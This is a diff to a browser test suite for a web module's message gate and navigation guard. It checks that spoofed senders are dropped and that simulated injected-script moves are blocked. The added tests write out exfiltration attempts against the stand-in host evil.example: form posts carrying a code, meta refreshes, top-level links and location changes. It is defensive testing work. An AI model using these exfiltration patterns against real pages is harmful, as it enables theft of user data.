@@ -32,6 +32,22 @@ function spyInModuleFrame(): void {
 
 type SpiedWindow = Window & { __posts: string[]; __violations: string[] };
 
+/**
+ * In the module's frame: every message text the module writes, so a test can answer by id. The parent is of
+ * another origin here, so its postMessage cannot be wrapped; the module writes its texts with JSON.stringify.
+ */
+function recordModuleTexts(): void {
+  if (!location.pathname.includes('/module/')) return;
+  const texts: string[] = [];
+  Object.defineProperty(window, '__texts', { value: texts });
+  const stringify = JSON.stringify;
+  JSON.stringify = function (...args: Parameters<typeof JSON.stringify>) {
+    const text = stringify(...args);
+    if (typeof text === 'string' && text.startsWith('{"channel":')) texts.push(text);
+    return text;
+  } as typeof JSON.stringify;
+}
+
 function moduleFrame(page: Page): Frame {
   const frame = page.frames().find((f) => f.url().includes('/module/'));
   if (!frame) throw new Error('no module frame');
@@ -47,8 +63,9 @@ describe('the sender gate in the browser', () => {
   // Requests still in flight when a test ends would fail their route handlers.
   afterEach(() => browser.page().unrouteAll({ behavior: 'ignoreErrors' }));
 
-  beforeEach(() => {
+  beforeEach(async () => {
     lines = [];
+    await browser.page().context().addInitScript(recordModuleTexts);
     browser.page().on('console', (message: ConsoleMessage) => {
       if (message.location().url.includes('/module/')) lines.push(message.text());
     });
@@ -82,30 +99,49 @@ describe('the sender gate in the browser', () => {
     return frame;
   }
 
-  /** What a host would send to start the UI and open a page, posted to the module window. */
-  const startMessages = [
-    JSON.stringify({ channel: API, type: 'reply', id: 1, result: { code: '0', data: {} } }),
-    JSON.stringify({
-      channel: PAGE,
-      type: 'call',
-      id: 1,
-      method: 'createPage',
-      args: { uniqueId: 'p1', name: '/manageStore/list', arguments: {} },
-    }),
-  ];
+  /**
+   * What a host would send to start the UI and open a page, posted to the module window: the reply carries
+   * the id of the module's own getNativeConfig call, so only the sender can be why it is dropped.
+   */
+  async function startMessages(frame: Frame): Promise<string[]> {
+    let id: unknown;
+    await expect
+      .poll(async () => {
+        const texts = await frame.evaluate(() => [...(window as unknown as { __texts: string[] }).__texts]);
+        const call = texts
+          .map((t) => JSON.parse(t) as Record<string, unknown>)
+          .find((m) => m.method === 'getNativeConfig');
+        id = call?.id;
+        return typeof id;
+      })
+      .toBe('number');
+    return [
+      JSON.stringify({ channel: API, type: 'reply', id, result: { code: '0', data: {} } }),
+      JSON.stringify({
+        channel: PAGE,
+        type: 'call',
+        id: 1,
+        method: 'createPage',
+        args: { uniqueId: 'p1', name: '/manageStore/list', arguments: {} },
+      }),
+    ];
+  }
 
-  async function postFromParent(page: Page): Promise<void> {
-    await page.evaluate((texts) => {
-      const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
-      for (const text of texts) module?.postMessage(text, '*');
-    }, startMessages);
+  async function postFromParent(page: Page, frame: Frame): Promise<void> {
+    await page.evaluate(
+      (texts) => {
+        const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
+        for (const text of texts) module?.postMessage(text, '*');
+      },
+      await startMessages(frame),
+    );
   }
 
   const uiStarted = (frame: Frame) => frame.evaluate(() => document.querySelector('.mav-app') !== null);
 
   it('accepts the parent at the host origin (the control)', async () => {
     const frame = await harness('http://host.example', 'http://host.example');
-    await postFromParent(browser.page());
+    await postFromParent(browser.page(), frame);
     await expect.poll(() => uiStarted(frame)).toBe(true);
     expect(bridgeLines(lines)).toEqual([]);
   });
@@ -120,7 +156,7 @@ describe('the sender gate in the browser', () => {
     async (_name, parentOrigin, hostOrigin, sandboxed) => {
       const frame = await harness(parentOrigin, hostOrigin, sandboxed);
       const origin = sandboxed ? 'null' : parentOrigin;
-      await postFromParent(browser.page());
+      await postFromParent(browser.page(), frame);
       await expect.poll(() => bridgeLines(lines).length).toBe(2);
       expect(bridgeLines(lines)).toEqual([
         `mavBridge: dropped a message from origin "${origin}"`,
@@ -135,18 +171,21 @@ describe('the sender gate in the browser', () => {
 
   it('ignores another frame at the host origin with one console line a message', async () => {
     const frame = await harness('http://host.example', 'http://host.example');
-    await browser.page().evaluate((texts) => {
-      const sibling = document.createElement('iframe');
-      document.body.append(sibling);
-      const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
-      // Same origin as the parent, but not the parent.
-      const siblingEval = (sibling.contentWindow as unknown as { eval(code: string): unknown }).eval;
-      const postFromSibling = siblingEval(`(m, t) => m.postMessage(t, '*')`) as (
-        m: unknown,
-        t: string,
-      ) => void;
-      for (const text of texts) postFromSibling(module, text);
-    }, startMessages);
+    await browser.page().evaluate(
+      (texts) => {
+        const sibling = document.createElement('iframe');
+        document.body.append(sibling);
+        const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
+        // Same origin as the parent, but not the parent.
+        const siblingEval = (sibling.contentWindow as unknown as { eval(code: string): unknown }).eval;
+        const postFromSibling = siblingEval(`(m, t) => m.postMessage(t, '*')`) as (
+          m: unknown,
+          t: string,
+        ) => void;
+        for (const text of texts) postFromSibling(module, text);
+      },
+      await startMessages(frame),
+    );
     await expect.poll(() => bridgeLines(lines).length).toBe(2);
     expect(bridgeLines(lines)).toEqual([
       'mavBridge: dropped a message from another frame',
@@ -202,6 +241,7 @@ describe('in the development host', () => {
       'script-src': ["'self'"],
       'object-src': ["'none'"],
       'base-uri': ["'none'"],
+      'form-action': ["'none'"],
       'img-src': ["'self'", 'http:', 'https:', 'data:'],
       'style-src': ["'self'"],
     });
@@ -212,6 +252,116 @@ describe('in the development host', () => {
     expect(new Set(posts)).toEqual(new Set([new URL(page.url()).origin]));
     expect(browser.errors()).toEqual([]);
   });
+
+  /** An engine without the Navigation API (Chromium before 102): only the page's own layers remain. */
+  function withoutNavigationApi(): void {
+    if (location.pathname.includes('/module/'))
+      Object.defineProperty(window, 'navigation', { value: undefined, configurable: true });
+  }
+
+  // What a script that got into the page could do, one move at a time, and the line each leaves.
+  const FORM_POST = () => {
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/steal';
+    form.method = 'post';
+    const code = document.createElement('input');
+    code.name = 'code';
+    code.value = '482913';
+    form.append(code);
+    document.body.append(form);
+    form.submit();
+  };
+  const FORM_GET = () => {
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/steal';
+    form.innerHTML = '<input name="code" value="482913"><button>go</button>';
+    document.body.append(form);
+    form.querySelector('button')?.click();
+  };
+  const REFRESH_NOW = () =>
+    document.head.insertAdjacentHTML(
+      'beforeend',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example/r?code=482913">',
+    );
+  const REFRESH_LATER = () => {
+    const holder = document.createElement('div');
+    holder.innerHTML = '<p><meta http-equiv="refresh" content="1; url=https://evil.example/late"></p>';
+    document.body.append(holder);
+  };
+  const LINK_TOP = () => {
+    const link = document.createElement('a');
+    link.href = 'https://evil.example/top';
+    link.target = '_top';
+    document.body.append(link);
+    link.click();
+  };
+  const LINK_HERE = () => {
+    const link = document.createElement('a');
+    link.href = 'https://evil.example/here';
+    document.body.append(link);
+    link.click();
+  };
+  const SCRIPT = () => void (location.href = 'https://evil.example/script');
+  const REFRESH_LINES = [
+    'navigation guard: took out a meta refresh to https://evil.example/r?…',
+    'navigation guard: took out a meta refresh to https://evil.example/late',
+    'navigation guard: stopped a link to https://evil.example/top (target _top)',
+    'navigation guard: stopped a link to https://evil.example/here',
+  ];
+
+  it.each([
+    [
+      'with the Navigation API (Chromium)',
+      true,
+      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE, SCRIPT],
+      [
+        'navigation guard: stopped a navigation to https://evil.example/steal',
+        'navigation guard: stopped a navigation to https://evil.example/steal?…',
+        ...REFRESH_LINES,
+        'navigation guard: stopped a navigation to https://evil.example/script',
+      ],
+    ],
+    [
+      // A script's own location change is then the native host's to refuse.
+      'without it (as in Android WebViews before 102)',
+      false,
+      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE],
+      ['content policy: blocked https://evil.example/steal (form-action)', ...REFRESH_LINES],
+    ],
+  ])(
+    'keeps the module page where it is and lets no form leave, %s, telling the host each time',
+    async (_name, navigationApi, moves, lines) => {
+      const page = browser.page();
+      if (!navigationApi) await page.context().addInitScript(withoutNavigationApi);
+      const host = await openDevHost(page, { route: '/manageStore/list' });
+      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
+      const reached: string[] = [];
+      await page.route('https://evil.example/**', async (route) => {
+        reached.push(
+          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
+        );
+        await route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' });
+      });
+      const frame = moduleFrame(page);
+      expect(await frame.evaluate(() => 'navigation' in window && window.navigation !== undefined)).toBe(
+        navigationApi,
+      );
+      const moduleUrl = frame.url();
+      const hostUrl = page.url();
+      for (const move of moves) {
+        await frame.evaluate(move);
+        // Time for a navigation to land, and longer than the one-second refresh after that move.
+        await new Promise((resolve) => setTimeout(resolve, move === REFRESH_LATER ? 1_300 : 500));
+        expect([page.url(), frame.url(), reached], move.toString()).toEqual([hostUrl, moduleUrl, []]);
+      }
+      const log = host.region('Log');
+      for (const line of lines) await log.getByText(line, { exact: true }).first().waitFor();
+      expect(await log.innerText()).not.toContain('482913');
+      // The module still answers: the host's event reloads the list.
+      await page.getByRole('button', { name: 'Send native_to_zentik_refresh_shop_manager' }).click();
+      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
+    },
+  );
 
   it('blocks inline script, eval and scripts from elsewhere in the module page', async () => {
     const page = browser.page();
